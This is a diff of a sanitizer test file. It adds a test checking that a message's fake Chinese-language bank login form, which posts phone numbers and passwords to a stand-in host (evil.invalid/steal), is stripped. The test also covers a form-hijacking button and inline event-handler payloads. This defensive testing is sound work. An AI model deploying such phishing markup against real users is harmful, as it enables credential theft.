@@ -55,10 +55,40 @@ describe("markup", () => {
       <p onclick="alert(1)" onmouseover="getnewcate(1)">t</p>`);
     expect(box.querySelector("script, iframe, object, form")).toBeNull();
     expect(box.querySelector("img")!.getAttribute("src")).toBe("/a.png");
-    expect(box.querySelector("input")).not.toBeNull();
+    expect(box.querySelector("input")).toBeNull();
     expect(box.innerHTML).not.toMatch(/onerror|onclick|onmouseover|javascript:|data:text/i);
     expect(box.querySelector("a.js")!.textContent).toBe("x");
     expect(box.querySelector("a.void")!.hasAttribute("href")).toBe(false);
+  });
+
+  it("drops a message's look-alike login form with every control; its text stays and nothing submits", () => {
+    // A form of the app's own page, which a control in the markup could name by its id.
+    const own = document.createElement("form");
+    own.id = "profile";
+    document.body.append(own);
+    const submitted = vi.fn((event: Event) => event.preventDefault());
+    document.addEventListener("submit", submitted, true);
+    const { box } = insert(`
+      <p>您的账户存在异常，请重新登录：</p>
+      <form id="login" action="https://evil.invalid/steal" method="post">
+        <label>手机号 <input name="mobile" value="13800000001"></label>
+        <label>密码 <input type="password" name="pwd" autofocus></label>
+        <select name="bank"><option>工商银行</option><optgroup label="其他"><option selected>建设银行</option></optgroup></select>
+        <textarea name="note">请填写验证码</textarea>
+        <input list="banks"><datalist id="banks"><option value="农业银行"></option></datalist>
+        <button type="submit" formaction="https://evil.invalid/">立即登录</button>
+        <input type="image" src="/a.png"><input type="submit" value="提交">
+      </form>
+      <button form="profile" type="submit">保存资料</button><input form="profile" type="submit" value="保存">`);
+    try {
+      expect(box.querySelectorAll("form, input, button, select, option, optgroup, textarea, datalist")).toHaveLength(0);
+      expect(box.textContent!.replace(/\s+/g, " ").trim()).toBe("您的账户存在异常，请重新登录： 手机号 密码");
+      for (const el of box.querySelectorAll<HTMLElement>("*")) el.click();
+      expect(submitted).not.toHaveBeenCalled();
+    } finally {
+      document.removeEventListener("submit", submitted, true);
+      own.remove();
+    }
   });
 
   it("turns allowed calls with literal arguments into clicks", () => {
